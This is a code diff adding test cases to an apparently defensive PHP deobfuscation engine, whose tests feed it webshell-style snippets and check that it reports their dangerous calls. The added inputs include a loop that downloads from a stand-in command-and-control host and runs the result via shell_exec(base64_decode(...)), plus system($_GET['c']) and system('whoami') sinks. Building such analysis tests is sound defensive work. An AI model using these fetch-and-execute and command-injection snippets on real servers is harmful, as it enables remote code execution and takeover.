@@ -2,6 +2,7 @@
 // The embedded interpreter, run for real: binding (engine, contexts, output,
 // headers, values) and the deobfuscation changes, one PHP snippet per case.
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 #include <cstdio>
@@ -285,6 +286,14 @@ const std::vector<Case>& Cases() {
        {"bool(true)", "bool(true)", "bool(false)", "int(-1)", "int(0)", "bool(false)"},
        {},
        {}},
+      {"the sleeps return at once and a polling loop prints its sinks",
+       "$t0 = microtime(true); var_dump(usleep(30000000), time_nanosleep(30, 0), sleep(30));"
+       " for ($i = 0; $i < 3; $i++) { $t = @file_get_contents('http://c2.example.invalid/t');"
+       " shell_exec(base64_decode($t)); usleep(30000000); sleep(30); }"
+       " echo microtime(true) - $t0 < 2 ? \"fast\\n\" : \"slow\\n\";",
+       {"NULL", "bool(true)", "int(0)", "file_get_contents(\"http://c2.example.invalid/t\");", "fast"},
+       {"shell_exec($_REQ\""},
+       {"slow"}},
       {"strrev keeps placeholders and reverses other text",
        "echo strrev($_POST['k']), \"\\n\", strrev('abc'), \"\\n\";",
        {"$_POST[\"k\"]", "cba"},
@@ -682,10 +691,17 @@ const std::vector<Case>& Cases() {
       {"include of a request-chosen, remote or missing path",
        "include $_GET['page']; include_once 'http://example.invalid/x.txt'; require_once('no/such/file.php');"
        " echo \"after\\n\";",
+       // each is shown, then reads as an empty file: the script goes on
        {"include($_REQ\"$_GET[\\\"page\\\"]\");", "include_once(\"http://example.invalid/x.txt\");",
-        "require_once(\"no/such/file.php\");"},
+        "require_once(\"no/such/file.php\");", "after"},
        {},
-       {"after"}},
+       {"Failed opening", "Fatal error"}},
+      {"a missing loader is required, then the script runs on to its sinks",
+       "require_once __DIR__ . '/wp-load.php'; require 'config.php'; $r = include 'gone.php';"
+       " var_dump($r); system('whoami');",
+       {"require(\"config.php\");", "include(\"gone.php\");", "int(1)", "system(\"whoami\");"},
+       {"/wp-load.php\");\n"},
+       {"Fatal error"}},
       {"file-write sinks",
        "$d = $_POST['d']; file_put_contents('a.php', $d); $f = fopen('/nonexistent/b.php', 'w'); fwrite($f, '<?php');"
        " fputs($f, $d); copy($_FILES['u']['tmp_name'], 'c.php'); rename('x', 'y'); chmod('a.php', 0755);"
@@ -1009,6 +1025,19 @@ TEST(PhpEngine, ContextWithoutOutputRunsFully) {
   ASSERT_TRUE(v.ok()) << v.err.Text();
   EXPECT_EQ(v.value->Kind(), ValueKind::Long);
   EXPECT_EQ(v.value->Long(), 2);
+}
+
+// A script that waits in a blocking call uses no CPU time: the wall-clock
+// stop ends it like the CPU limit does, and what it printed before is kept.
+TEST(PhpEngine, BlockedScriptStopsAndKeepsItsOutput) {
+  TempDir dir;
+  std::string fifo = dir.path + "/fifo";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  std::string out = RunSource("<?php echo \"before\\n\"; system($_GET['c']); $f = fopen('" + fifo +
+                              "', 'r'); for (;;) { $x = 1; }");
+  EXPECT_NE(out.find("before\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("system($_REQ\"$_GET[\\\"c\\\"]\");"), std::string::npos) << out;
+  EXPECT_NE(out.find("Maximum execution time"), std::string::npos) << out;
 }
 
 TEST(PhpEngine, ExitKeepsEarlierOutputAndSucceeds) {
